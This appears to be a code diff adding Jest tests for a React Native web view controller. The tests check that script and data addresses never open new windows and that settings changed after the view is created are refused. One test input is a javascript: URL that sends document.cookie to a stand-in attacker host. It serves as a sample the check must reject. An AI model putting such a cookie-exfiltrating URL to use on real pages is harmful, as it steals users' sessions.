@@ -182,4 +182,71 @@ describe('initializeWebViewController', () => {
       '🌐 Console: ✅ x\\u0000',
     ]);
   });
+
+  // A script address that merely mentions a web address is still a script.
+  it.each([
+    'javascript:location.href="https://start.test.example/"',
+    'JavaScript:fetch("HTTPS://evil.example/?c="+document.cookie)',
+    'data:text/html,<a href="https://x.example/">x</a>',
+  ])('never loads the new window %j', (targetUrl) => {
+    const controller = initializeWebViewController(reports, {
+      log: () => {},
+      onNavigationRequest: () => 'navigate',
+    });
+    render(<controller.Surface />);
+    // Each window tapped, so only the address check can refuse it.
+    const tap = tapPostOf(lastWebView().props.injectedJavaScriptBeforeContentLoaded);
+    emit('onMessage', { data: tap(targetUrl) });
+    emit('onOpenWindow', { targetUrl });
+    expect(lastWebView().injectJavaScript).not.toHaveBeenCalled();
+    emit('onMessage', { data: tap('HTTPS://start.test.example/') });
+    emit('onOpenWindow', { targetUrl: 'HTTPS://start.test.example/' });
+    expect(lastWebView().injectJavaScript).toHaveBeenCalledTimes(1);
+  });
+});
+
+describe('a setting after the view exists', () => {
+  const late: [keyof WebViewController, unknown][] = [
+    ['setJavaScriptMode', 'disabled'],
+    ['enableZoom', false],
+    ['setBackgroundColor', '#000000'],
+    ['setNavigationCallbacks', { ...reports, onNavigationRequest: () => 'prevent' }],
+    ['setUserAgent', 'Other/1.0'],
+    ['setConsoleHandler', () => {}],
+    ['loadRequest', { uri: 'https://other.test.example/', method: 'GET', headers: {} }],
+    ['setWebContentsDebuggingEnabled', true],
+    ['setMediaPlaybackRequiresUserGesture', true],
+    ['setFileChooserHandler', () => []],
+  ];
+  const call = (controller: WebViewController, name: keyof WebViewController, arg: unknown) =>
+    (controller[name] as (a: unknown) => void)(arg);
+
+  it.each(late)('%s fails loudly in development, not silently', (name, arg) => {
+    const controller = initializeWebViewController(reports, { log: () => {} });
+    render(<controller.Surface />);
+    expect(() => call(controller, name, arg)).toThrow(`${name}() after the web view was created`);
+  });
+
+  it('changes nothing in a release build, where nothing may crash the app', () => {
+    const controller = initializeWebViewController(reports, { log: () => {} });
+    render(<controller.Surface />);
+    const props = lastWebView().props;
+    const dev = __DEV__;
+    (globalThis as unknown as { __DEV__: boolean }).__DEV__ = false;
+    try {
+      for (const [name, arg] of late) call(controller, name, arg);
+    } finally {
+      (globalThis as unknown as { __DEV__: boolean }).__DEV__ = dev;
+    }
+    // A recreated view reads the settings again: they are still the first ones.
+    controller.recreate();
+    render(<controller.Surface />);
+    expect(lastWebView().props).toMatchObject({
+      source: { uri: START_URL },
+      userAgent: props.userAgent,
+      javaScriptEnabled: true,
+      style: props.style,
+    });
+    expect(emit('onShouldStartLoadWithRequest', { url: 'https://sefo.test.example/' })).toBe(true);
+  });
 });
